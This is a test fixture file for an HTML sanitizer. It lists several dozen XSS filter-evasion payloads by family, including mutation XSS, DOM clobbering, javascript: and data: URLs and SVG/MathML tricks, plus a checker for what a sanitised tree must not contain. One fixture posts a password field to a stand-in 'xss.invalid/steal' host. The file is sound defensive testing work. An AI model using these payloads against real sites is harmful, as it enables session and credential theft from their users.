// Filter-evasion fixtures for the sanitizer, shared by the jsdom tests and the Chromium run. Every payload
// that would run does so by calling alert() or setting window.__xss; the checker below also says, without
// running anything, what a sanitised tree must never hold. Used only by tests.
import { STEM_BRANCH } from '@/shell/vocabulary'

export interface XssFixture {
  family: string
  html: string
}

const h = (family: string, ...htmls: string[]): XssFixture[] => htmls.map((html) => ({ family, html }))

export const xssFixtures: XssFixture[] = [
  ...h(
    'script',
    '<script>alert(1)</script>',
    '<SCRIPT SRC=//xss.invalid/x.js></SCRIPT>',
    '<scr<script>ipt>alert(1)</scr</script>ipt>',
    '<script/x>alert(1)</script>',
    '<<script>alert(1);//<</script>',
    '<template><script>alert(1)</script></template>',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'
  ),
  ...h(
    'event handler',
    '<img src=x onerror=alert(1)>',
    '<IMG SRC=x OnErRoR="alert(1)">',
    '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;">',
    '<img/src=x/onerror=alert(1)>',
    '<img src=x onerror\n=\nalert(1)>',
    '<body onload=alert(1)>',
    '<div onmouseover="alert(1)" onclick="alert(1)">x</div>',
    '<p onfocus=alert(1) autofocus tabindex=1>x</p>',
    '<details open ontoggle=alert(1)>',
    '<video><source onerror="alert(1)"></video>',
    '<audio src=x onerror=alert(1)>',
    '<marquee onstart=alert(1)>x</marquee>',
    '<input autofocus onfocus=alert(1)>',
    '<select autofocus onfocus=alert(1)>',
    '<textarea autofocus onfocus=alert(1)>',
    '<keygen autofocus onfocus=alert(1)>',
    '<span style="animation-name:x" onanimationstart=alert(1)>x</span>'
  ),
  ...h(
    'javascript: URL',
    '<a href="javascript:alert(1)">x</a>',
    '<a href="JaVaScRiPt:alert(1)">x</a>',
    '<a href=" javascript:alert(1)">x</a>',
    '<a href="java\tscript:alert(1)">x</a>',
    '<a href="java&#x09;script:alert(1)">x</a>',
    '<a href="java&#10;script:alert(1)">x</a>',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
    '<a href="&#x6A;avascript&colon;alert(1)">x</a>',
    '<a href="javascript&#0000058alert(1)">x</a>',
    '<a href="\x01javascript:alert(1)">x</a>',
    '<a href="vbscript:msgbox(1)">x</a>',
    '<img src="javascript:alert(1)">',
    '<a href="//xss.invalid">x</a>',
    '<a href="#" onclick="alert(1)">x</a>',
    '<A HREF="JAVASCRIPT:alert(1)">x</A>',
    '<a href="javas&#99;ript:alert(1)">x</a>',
    '<a href="&#14;javascript:alert(1)">x</a>',
    '<a href="jav&#x0A;ascript:alert(1)">x</a>',
    '<a href="https://example.com" onclick="alert(1)">x</a>',
    '<img src=`javascript:alert(1)` onerror=alert(1)>',
    '<a href="javascript:alert(1)"><img src="https://example.com/x.png"></a>'
  ),
  ...h(
    'data: URL',
    '<a href="data:text/html,<script>alert(1)</script>">x</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
    '<a href="DaTa:text/html,<script>alert(1)</script>">x</a>',
    '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
    '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'
  ),
  ...h(
    'svg',
    '<svg onload=alert(1)>',
    '<svg><script>alert(1)</script></svg>',
    '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>',
    '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
    '<svg><set attributeName=href to="javascript:alert(1)"/></svg>',
    '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
    '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'
  ),
  ...h(
    'math',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<math href="javascript:alert(1)">x</math>',
    '<math><maction actiontype="statusline#" xlink:href="javascript:alert(1)">x</maction></math>'
  ),
  ...h(
    'mutation',
    '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
    '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>',
    '<p title="</p><img src=x onerror=alert(1)>">x</p>',
    '<div title="--><img src=x onerror=alert(1)>"><!--</div>',
    '<!--><img src=x onerror=alert(1)>-->',
    '<xmp><p title="</xmp><img src=x onerror=alert(1)>">',
    '<style><img src=x onerror=alert(1)></style>',
    '<table><a href="javascript:alert(1)">x</a></table>'
  ),
  ...h(
    'DOM clobbering',
    '<img name="getElementById"><img id="cookie">',
    '<form name="body"></form><a id="location" href="https://x.invalid">x</a>',
    '<a id="__proto__">x</a><a id="defaultView">x</a>',
    '<img name="createElement">',
    '<span id="甲子-乙丑-丙寅-丁卯" data-id="42">乾: 甲子 乙丑 丙寅 丁卯</span><a id="甲子-乙丑-丙寅-丁卯" name="x">dup</a>'
  ),
  ...h(
    'style',
    '<style>*{background:url("javascript:alert(1)")}</style>',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">cover</div>',
    '<div style="background-image:url(https://xss.invalid/t.png)">x</div>',
    '<div style="width:expression(alert(1))">x</div>',
    '<div style="color:red;}body{display:none">x</div>',
    '<div style="font-family:\'x;position:fixed\'">x</div>',
    '<div class="fixed-full z-max">cover</div>',
    '<link rel="stylesheet" href="https://xss.invalid/x.css">'
  ),
  ...h(
    'frames and objects',
    '<iframe src="javascript:alert(1)"></iframe>',
    '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
    '<object data="javascript:alert(1)"></object>',
    '<object data="data:text/html,<script>alert(1)</script>"></object>',
    '<embed src="javascript:alert(1)">',
    '<embed src="data:text/html,<script>alert(1)</script>">',
    '<frameset><frame src="javascript:alert(1)"></frameset>',
    '<portal src="https://xss.invalid"></portal>'
  ),
  ...h(
    'base and meta',
    '<base href="javascript:alert(1)//"><a href="/x">x</a>',
    '<base href="https://xss.invalid/">',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
    '<meta http-equiv="refresh" content="0;url=https://xss.invalid">',
    '<meta http-equiv="Content-Security-Policy" content="default-src *">'
  ),
  ...h(
    'forms',
    '<form action="javascript:alert(1)"><input type="submit"></form>',
    '<form><button formaction="javascript:alert(1)">x</button></form>',
    '<form action="https://xss.invalid/steal"><input name="password" type="password"></form>',
    '<isindex action="javascript:alert(1)" type="submit">',
    '<input type="image" src="x" onerror="alert(1)">'
  ),
  ...h(
    'forged marks',
    '<span class="text-primary no-traditional" data-z8="甲子乙丑丙寅丁卯" data-sex="m" data-calc="jiazi" onclick="alert(1)">x</span>',
    '<span class="hl-hashtag" data-hashtag="x">#x</span>',
    '<span data-id="1 OR 1=1" id="甲子-乙丑-丙寅-丁卯">x</span>',
    '<span data-id="-3" id="甲子-乙丑-丙寅-丁卯">x</span>',
    '<span data-id="../../users" id="甲子-乙丑-丙寅-丁卯">x</span>'
  ),
  ...h(
    'template syntax',
    '{{ constructor.constructor("alert(1)")() }}',
    '<div v-html="\'<img src=x onerror=alert(1)>\'">x</div>',
    '<div :title="alert(1)" @click="alert(1)" v-on:mouseover="alert(1)">x</div>',
    '${alert(1)}<%= alert(1) %>'
  )
]

const FORBIDDEN_TAGS = new Set([
  'script',
  'style',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'base',
  'meta',
  'link',
  'form',
  'input',
  'button',
  'select',
  'textarea',
  'keygen',
  'isindex',
  'svg',
  'math',
  'template',
  'noscript',
  'xmp',
  'video',
  'audio',
  'source',
  'portal',
  'details',
  'marquee',
  'body',
  'html',
  'head',
  'title',
  'foreignobject'
])
const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'data', 'xlink:href', 'srcdoc', 'poster', 'background', 'srcset']
const PILLAR_ID = new RegExp(`^${STEM_BRANCH}(?:-${STEM_BRANCH}){3}$`)
const STYLE_OK = new Set([
  'color',
  'background-color',
  'font-size',
  'font-weight',
  'font-style',
  'text-align',
  'text-decoration',
  'text-decoration-line',
  'text-indent',
  'line-height',
  'letter-spacing',
  'vertical-align',
  'width',
  'height',
  'max-width'
])

/** What a sanitised tree holds that it must not; empty when it is inert. `ours` tells the marks our code made. */
export function inertProblems(root: ParentNode, ours: (el: Element) => boolean = () => false): string[] {
  const problems: string[] = []
  for (const el of root.querySelectorAll('*')) {
    if (ours(el)) continue
    const tag = el.localName.toLowerCase()
    if (FORBIDDEN_TAGS.has(tag)) problems.push(`element <${tag}>`)
    if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml') problems.push(`foreign element <${tag}>`)
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      const value = attr.value
      if (name.startsWith('on')) problems.push(`${tag}[${name}]`)
      if (name === 'name') problems.push(`${tag}[name]`)
      if (name === 'id' && !PILLAR_ID.test(value)) problems.push(`${tag}[id=${value}]`)
      if (name === 'data-id' && !/^[1-9]\d*$/.test(value)) problems.push(`${tag}[data-id=${value}]`)
      if (name.startsWith('data-') && name !== 'data-id') problems.push(`${tag}[${name}]`)
      if (name.startsWith('v-') || name.startsWith(':') || name.startsWith('@')) problems.push(`${tag}[${name}]`)
      if (URL_ATTRS.includes(name)) {
        const ok =
          name === 'href'
            ? /^https?:\/\//i.test(value)
            : (name === 'src' && !/^\s*[a-z][a-z0-9+.-]*:/i.test(value)) || /^https?:\/\//i.test(value)
        if (!ok) problems.push(`${tag}[${name}=${value}]`)
      }
      if (name === 'style') {
        for (const decl of value.split(';')) {
          const prop = decl.split(':')[0]?.trim().toLowerCase() ?? ''
          if (prop && !STYLE_OK.has(prop)) problems.push(`${tag}[style ${prop}]`)
          if (/url\(|expression|[\\'"]/i.test(decl)) problems.push(`${tag}[style ${decl}]`)
        }
      }
      if (name === 'class' && /\b(fixed|absolute|z-max|fullscreen|hl-hashtag)\b/.test(value)) problems.push(`${tag}[class=${value}]`)
    }
    if (tag === 'a' && el.hasAttribute('href') && !/\bnoopener\b/.test(el.getAttribute('rel') ?? '')) problems.push('a without noopener')
  }
  return problems
}
